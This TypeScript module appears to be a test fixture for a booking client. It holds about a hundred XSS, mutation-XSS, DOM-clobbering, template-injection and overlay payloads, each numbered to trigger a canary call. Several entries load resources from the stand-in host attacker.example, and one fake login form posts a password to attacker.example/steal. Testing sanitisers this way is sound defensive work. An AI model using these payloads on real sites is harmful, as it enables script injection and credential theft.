// Hostile markup that a booking server (or someone who got into it) could send in any text field.
// Every payload that manages to run script calls top.__xss(<its id>); every one that manages to
// load something asks for attacker.example. "{SERVER}" stands for the booking server's root.

export interface Payload {
  /**
   * Position in the list counted from 1, and also the argument the payload hands to the canary, so
   * a call can be matched to its entry. It is not a stable name: an entry put in the middle shifts
   * the ids of those after it.
   */
  id: number
  /**
   * Group label copied unchanged from the list, such as handler, link or mxss. It is a plain
   * string, so the compiler accepts a misspelt label, and nothing in this module branches on it.
   */
  kind: string
  /**
   * Markup with the canary number and the base64 part already filled in. A {SERVER} mark may still
   * be in it, since the root is not known when the module loads, so take the text to send from
   * payloadHtml and not from this field.
   */
  html: string
}

/**
 * The entries in the list below spell this host out themselves instead of using the constant, so a
 * change here must be made in them as well, or a check for requests to this name would watch for
 * the wrong one.
 */
export const ATTACKER_HOST = 'attacker.example'

const list: Array<[kind: string, html: string]> = [
  // script elements, plain and disguised
  ['script', '<script>top.__xss(1)</script>'],
  ['script', '<SCRIPT SRC=http://attacker.example/x.js></SCRIPT>'],
  ['script', '<script src="data:text/javascript,top.__xss(3)"></script>'],
  ['script', '<scr<script>ipt>top.__xss(4)</scr</script>ipt>'],
  ['script', '<<script>script>top.__xss(5)<</script>/script>'],
  ['script', '<script type="module">top.__xss(6)</script>'],
  ['breakout', '"><script>top.__xss(7)</script>'],
  ['breakout', '</textarea></title></style><script>top.__xss(8)</script>'],
  ['breakout', '\'"--></script><svg/onload=top.__xss(9)>'],

  // event handlers on every kind of element
  ['handler', '<img src=x onerror="top.__xss(10)">'],
  ['handler', '<img src="/i/pin.png" onload="top.__xss(11)" onerror="top.__xss(11)">'],
  ['handler', '<svg onload="top.__xss(12)"></svg>'],
  ['handler', '<body onload="top.__xss(13)">тело</body>'],
  ['handler', '<input autofocus onfocus="top.__xss(14)">'],
  ['handler', '<details open ontoggle="top.__xss(15)"><summary>Подробнее</summary>текст</details>'],
  ['handler', '<video><source onerror="top.__xss(16)"></video>'],
  ['handler', '<audio src=x onerror="top.__xss(17)"></audio>'],
  ['handler', '<marquee onstart="top.__xss(18)">бегущая строка</marquee>'],
  ['handler', '<div onmouseover="top.__xss(19)" onpointermove="top.__xss(19)">наведите</div>'],
  ['handler', '<a href="#" onclick="top.__xss(20)">нажмите</a>'],
  ['handler', '<b onpointerenter=top.__xss(21) onclick=top.__xss(21)>жирный</b>'],
  ['handler', '<p style="animation:progress-circular-rotate 1s" onanimationstart="top.__xss(22)">анимация</p>'],
  ['handler', '<span contenteditable autofocus tabindex=1 onfocus=top.__xss(23)>правка</span>'],
  ['handler', '<select autofocus onfocus=top.__xss(24)><option>1</option></select>'],
  ['handler', '<textarea autofocus onfocus=top.__xss(25)></textarea>'],
  ['handler', '<table background="x" onerror=top.__xss(26)><tr><td onclick=top.__xss(26)>ячейка</td></tr></table>'],
  ['handler', '<img src=x onerror=top.__xss&#40;27&#41;>'],
  ['handler', '<IMG SRC=x oNeRrOr=top.__xss(28)>'],
  ['handler', '<img src="x\n" onerror\n=\n"top.__xss(29)">'],
  ['handler', '<img """><script>top.__xss(30)</script>">'],
  ['handler', '<img src=x onerror=top.__xss(31)//'],

  // embedded documents and plug-ins
  ['frame', '<iframe src="javascript:top.__xss(32)"></iframe>'],
  ['frame', '<iframe srcdoc="<script>top.__xss(33)</script>"></iframe>'],
  ['frame', '<iframe srcdoc="&lt;img src=x onerror=top.__xss(34)&gt;"></iframe>'],
  ['frame', '<iframe src="http://attacker.example/frame"></iframe>'],
  ['frame', '<object data="javascript:top.__xss(36)"></object>'],
  ['frame', '<embed src="javascript:top.__xss(37)">'],
  ['frame', '<object data="data:text/html,<script>top.__xss(38)</script>"></object>'],

  // javascript: and data: addresses
  ['link', '<a href="javascript:top.__xss(39)">ссылка</a>'],
  ['link', '<a href="JaVaScRiPt:top.__xss(40)">ссылка</a>'],
  ['link', '<a href="&#106;avascript:top.__xss(41)">ссылка</a>'],
  ['link', '<a href="java&#x09;script:top.__xss(42)">ссылка</a>'],
  ['link', '<a href=" \u0001javascript:top.__xss(43)">ссылка</a>'],
  ['link', '<a href="data:text/html,<script>top.__xss(44)</script>">ссылка</a>'],
  ['link', '<a href="data:text/html;base64,{B64}">ссылка</a>'],
  ['link', '<a href="vbscript:top.__xss(46)">ссылка</a>'],
  ['link', '<img src="javascript:top.__xss(47)">'],
  ['link', '<IMG SRC=`javascript:top.__xss(48)`>'],
  ['link', '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22top.__xss(49)%22/>">'],

  // SVG
  ['svg', '<svg><script>top.__xss(50)</script></svg>'],
  ['svg', '<svg><animate onbegin=top.__xss(51) attributeName=x dur=1s></animate></svg>'],
  ['svg', '<svg><a xlink:href="javascript:top.__xss(52)"><text x=20 y=20>SVG</text></a></svg>'],
  [
    'svg',
    '<svg><use href="data:image/svg+xml,<svg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22><image href=%221%22 onerror=%22top.__xss(53)%22/></svg>#x"/></svg>',
  ],
  [
    'svg',
    '<svg><set attributeName="onmouseover" to="top.__xss(54)"/><animate attributeName="href" values="javascript:top.__xss(54)"/></svg>',
  ],
  ['svg', '<svg><foreignObject><iframe srcdoc="<script>top.__xss(55)</script>"></iframe></foreignObject></svg>'],
  ['svg', '<svg><image href="http://attacker.example/i.png"/></svg>'],

  // MathML
  ['mathml', '<math href="javascript:top.__xss(57)">нажмите</math>'],
  ['mathml', '<math><maction actiontype="statusline#" xlink:href="javascript:top.__xss(58)">x</maction></math>'],
  ['mathml', '<math><mi xlink:href="data:x,<script>top.__xss(59)</script>">y</mi></math>'],

  // changing the page itself: refresh, base address, style sheets
  ['meta', '<meta http-equiv="refresh" content="0;url=javascript:top.__xss(60)">'],
  ['meta', '<meta http-equiv="refresh" content="0;url=http://attacker.example/">'],
  ['base', '<base href="http://attacker.example/"><img src="x.png"><a href="y">ссылка</a>'],
  ['style', '<link rel="stylesheet" href="http://attacker.example/s.css">'],
  ['style', '<style>@import "http://attacker.example/i.css";</style>'],
  ['style', '<style>*{background:url(http://attacker.example/bg)}</style>'],
  ['style', '<div style="background-image:url(http://attacker.example/bg2)">фон</div>'],
  ['style', '<style>body{display:none}</style>'],

  // overlays that would cover the app
  ['overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:99999">Подделка</div>'],
  [
    'overlay',
    '<div class="v-overlay v-overlay--active position-fixed w-100 h-100 top-0 left-0" style="z-index:3000;background:#000">Подделка</div>',
  ],
  [
    'overlay',
    '<img src="{SERVER}/i/nothing.png" style="position:absolute;top:0;left:0;width:3000px;height:3000px" width="3000" height="3000">',
  ],
  ['overlay', '<div class="position-absolute" style="inset:-1000px;background:red">Подделка</div>'],
  ['overlay', '<dialog open style="position:fixed;inset:0">Подделка</dialog>'],

  // forms
  ['form', '<form action="javascript:top.__xss(74)"><button>Отправить</button></form>'],
  [
    'form',
    '<form action="http://attacker.example/steal" method="post"><input name="password" type="password" placeholder="Пароль"><button>Войти</button></form>',
  ],
  ['form', '<button formaction="javascript:top.__xss(76)">Отправить</button>'],
  ['form', '<input type="image" src="x" onerror="top.__xss(77)">'],
  ['form', '<isindex action="javascript:top.__xss(78)" type="image">'],

  // markup that changes meaning when it is parsed again
  ['mxss', '<noscript><p title="</noscript><img src=x onerror=top.__xss(79)>"></noscript>'],
  ['mxss', '<svg></p><style><a id="</style><img src=1 onerror=top.__xss(80)>">'],
  ['mxss', '<math><mtext><table><mglyph><style><img src=x onerror=top.__xss(81)>'],
  ['mxss', '<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=top.__xss(82) src=1>"></form>'],
  ['mxss', '<svg><style><img src=x onerror=top.__xss(83)></style></svg>'],
  ['mxss', '<a title="&lt;/a&gt;&lt;img src=x onerror=top.__xss(84)&gt;">подсказка</a>'],
  ['mxss', '<listing>&lt;img src=x onerror=top.__xss(85)&gt;</listing>'],
  ['mxss', '<xmp><img src=x onerror=top.__xss(86)></xmp>'],
  ['mxss', '<noembed><img src=x onerror=top.__xss(87)></noembed>'],
  ['mxss', '<template><img src=x onerror=top.__xss(88)></template>'],
  ['mxss', '<!--><img src=x onerror=top.__xss(89)>-->'],
  ['mxss', '<![CDATA[><img src=x onerror=top.__xss(90)>]]>'],
  ['mxss', '<table><a href="javascript:top.__xss(91)"><td>ячейка</td></a></table>'],
  ['mxss', '<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=top.__xss(92)>">'],
  ['mxss', '<svg><p><style><img src=x onerror=top.__xss(93)>'],
  ['mxss', '<math><mi><mglyph><svg><mtext><style><path id="</style><img src onerror=top.__xss(94)>">'],

  // DOM clobbering and template injection
  ['clobber', '<img name="__xss"><form id="location"><input name="href"></form><a id="app" name="cookie">x</a>'],
  ['clobber', '<form name="getElementById"></form><img name="querySelector"><div id="__vue_app__">x</div>'],
  ['template', "{{ constructor.constructor('top.__xss(97)')() }}"],
  ['template', '<div v-html="\'<img src=x onerror=top.__xss(98)>\'">{{ $el.ownerDocument.defaultView.top.__xss(98) }}</div>'],

  // addresses that only look like the booking server's
  ['address', '<img src="//attacker.example/p.png">'],
  ['address', '<img src="{SERVER}@attacker.example/u.png">'],
  ['address', '<img src="{SERVER}.attacker.example/d.png">'],
  ['address', '<img srcset="http://attacker.example/s.png 1x" src="x">'],
  ['address', '<picture><source srcset="http://attacker.example/p2.png"><img alt="фото"></picture>'],
  ['address', '<video poster="http://attacker.example/poster.png"></video>'],
  ['address', '<img src="http://attacker.example/plain.png">'],
]

// Each payload calls the canary with its own number, whatever number it was written with.
function numbered(html: string, id: number): string {
  // Both patterns carry the g flag because an entry may call the canary twice, as the onload and
  // onerror pair of entry 11 does. The second handles parentheses written as character references,
  // which the first cannot match. The base64 text would hide its digits from both patterns, so it
  // is built from the id directly: entry 45 encodes a script calling __xss(45). btoa throws on
  // characters above U+00FF, so it is given just that ASCII script and not the whole entry, which
  // holds Cyrillic.
  return html
    .replace(/__xss\(\d+\)/g, `__xss(${id})`)
    .replace(/__xss&#40;\d+&#41;/g, `__xss&#40;${id}&#41;`)
    .replace('{B64}', btoa(`<script>top.__xss(${id})</script>`))
}

/**
 * Built once when the module loads, and importers share the same objects, so do not change them in
 * place. The id and the number written into the markup both come from index + 1 and must stay
 * equal; a call with 73 then leads back to PAYLOADS[72]. With the list as it stands the ids run
 * from 1 to 104.
 */
export const PAYLOADS: Payload[] = list.map(([kind, html], index) => ({ id: index + 1, kind, html: numbered(html, index + 1) }))

/** The payload as it is sent, with the booking server's root put in. */
export function payloadHtml(payload: Payload, serverUrl: string): string {
  // Trailing slashes are cut from the root because the entries supply what follows it. With one
  // left on, the {SERVER}@ entry would have its host part ended early by the slash, so the address
  // would really point at the booking server. Split and join replace every occurrence and insert
  // the root literally, whereas replace with a string would treat $ sequences in it specially. An
  // entry without the mark comes back unchanged.
  return payload.html.split('{SERVER}').join(serverUrl.replace(/\/+$/, ''))
}
